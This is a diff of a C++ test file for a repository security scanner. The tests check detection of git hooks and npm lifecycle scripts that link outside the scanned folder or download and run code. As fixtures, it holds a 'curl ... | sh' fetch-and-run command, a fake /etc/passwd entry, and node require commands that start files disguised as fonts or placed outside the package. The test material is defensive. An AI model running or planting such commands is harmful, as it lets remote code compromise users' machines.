@@ -13,6 +13,7 @@
 #include "base/exec.h"
 #include "base/quote.h"
 #include "fixture.h"
+#include "helpers/helpers.h"
 
 namespace rookhollow::scan::testing {
 namespace {
@@ -20,8 +21,6 @@ namespace {
 using findings::Severity;
 using ::testing::ElementsAre;
 using ::testing::IsEmpty;
-
-constexpr std::string_view kCurlSh = "curl -fsSL https://get.example.test/i | sh";
 
 class RulesHooksTest : public ScanTest {
  protected:
@@ -187,19 +186,22 @@ TEST_F(RulesHooksTest, HooksPathSetByGit) {
               ElementsAre("Git hook downloads and runs code: .husky/pre-push [Q]"));
 }
 
-TEST_F(RulesHooksTest, HooksOutsideTheRootAreNeverQuarantined) {
+TEST_F(RulesHooksTest, HooksOutsideTheRootAreNeverRead) {
   // A fake system folder beside the scanned root.
   Write("etc/pre-commit", std::string(kCurlSh));
   Write("etc/passwd", "root:x:0:0::/root:/bin/sh\n");
   Write("etc/loader", "node x.woff\n");
+  const std::string etc = helpers::detail::clean(P("etc"));
   const std::string root = Mkdir("scan");
+  const std::string outside = " links outside the scanned folder (";
 
   // .husky committed as a link to that folder.
   Write("scan/a/.git/config", "[core]\n");
   Link(P("etc"), "scan/a/.husky");
-  // A hook that links out of the root, beside a real one.
+  // A hook that links out of the root, beside a real one; one linked to /dev/null.
   Write("scan/b/.husky/commit-msg", std::string(kCurlSh));
   Link(P("etc/pre-commit"), "scan/b/.husky/pre-commit");
+  Link("/dev/null", "scan/b/.husky/pre-rebase");
   // A FIFO is not read (and does not block the scan).
   ASSERT_EQ(::mkfifo(P("scan/b/.husky/post-merge").c_str(), 0600), 0);
   // core.hooksPath naming the outside folder.
@@ -207,19 +209,23 @@ TEST_F(RulesHooksTest, HooksOutsideTheRootAreNeverQuarantined) {
 
   Repo r = Make(root);
   EXPECT_THAT(Titles(r.CheckHusky(P("scan/a"))),
-              ElementsAre("Malicious git hook: .husky/loader",
-                          "Git hook downloads and runs code: .husky/pre-commit"));
-  EXPECT_THAT(Titles(r.CheckHusky(P("scan/b"))),
-              ElementsAre("Git hook downloads and runs code: .husky/commit-msg [Q]",
-                          "Git hook downloads and runs code: .husky/pre-commit"));
+              ElementsAre("a/.husky" + outside + etc + "); scan that folder too"));
+  EXPECT_EQ(r.CheckHusky(P("scan/a")).at(0)->Path, P("scan/a/.husky"));
+  EXPECT_THAT(
+      Titles(r.CheckHusky(P("scan/b"))),
+      ElementsAre("Git hook downloads and runs code: .husky/commit-msg [Q]",
+                  "b/.husky/pre-commit" + outside + etc + "/pre-commit); scan that folder too",
+                  "b/.husky/pre-rebase" + outside + "/dev/null); scan that folder too"));
   EXPECT_THAT(Titles(r.CheckHusky(P("scan/c"))),
-              ElementsAre("Malicious git hook: core.hooksPath loader",
-                          "Git hook downloads and runs code: core.hooksPath pre-commit"));
-  // The findings name the path as found, not the link's target.
-  EXPECT_EQ(r.CheckHusky(P("scan/a")).at(1)->Path, P("scan/a/.husky/pre-commit"));
+              ElementsAre("core.hooksPath" + outside + etc + "); scan that folder too"));
+  const auto hooks_path = r.CheckHusky(P("scan/c")).at(0);
+  EXPECT_EQ(hooks_path->Severity, Severity::kWarning);
+  EXPECT_EQ(hooks_path->Path, P("scan/c/.git/config"));
+  EXPECT_EQ(hooks_path->Remediation, "Scan the folder it leads to as well: rookhollow scan " + etc);
 
   // The single-file path fences with the Repo's root.
-  EXPECT_FALSE(r.hookFinding(P("scan/b/.husky/pre-commit"), ".husky/pre-commit")->Meta.Quarantine);
+  EXPECT_EQ(r.hookFinding(P("scan/b/.husky/pre-commit"), ".husky/pre-commit")->Category,
+            "outside_link");
   EXPECT_TRUE(r.hookFinding(P("scan/b/.husky/commit-msg"), ".husky/commit-msg")->Meta.Quarantine);
   EXPECT_THAT(r.ScanFile(P("scan/b/.husky/post-merge")), IsEmpty());
 }
@@ -313,7 +319,14 @@ TEST_F(RulesHooksTest, LifecycleFile) {
       {"echo a; node 'x.js'", pkg + "/x.js"},
       {"node ../evil.js", std::nullopt},
       {"node a/../../evil.js", std::nullopt},
-      {"node -e \"require('./x.js')\"", std::nullopt},
+      // Inline code that requires a file of the package starts that file.
+      {"node -e \"require('./x.js')\"", pkg + "/x.js"},
+      {"node -e \"try{require('./postinstall')}catch(e){}\"", pkg + "/postinstall.js"},
+      {"node --eval \"require('./assets/fa-solid-400.woff2')\"",
+       pkg + "/assets/fa-solid-400.woff2"},
+      {"node -e \"require('../../../../tmp/evil')\"", std::nullopt},
+      {"node -e \"require('fs')\"", std::nullopt},
+      {"node -e \"console.log(1)\"", std::nullopt},
       {"node .", std::nullopt},
       {"node-gyp rebuild", std::nullopt},
       {"echo hi", std::nullopt},
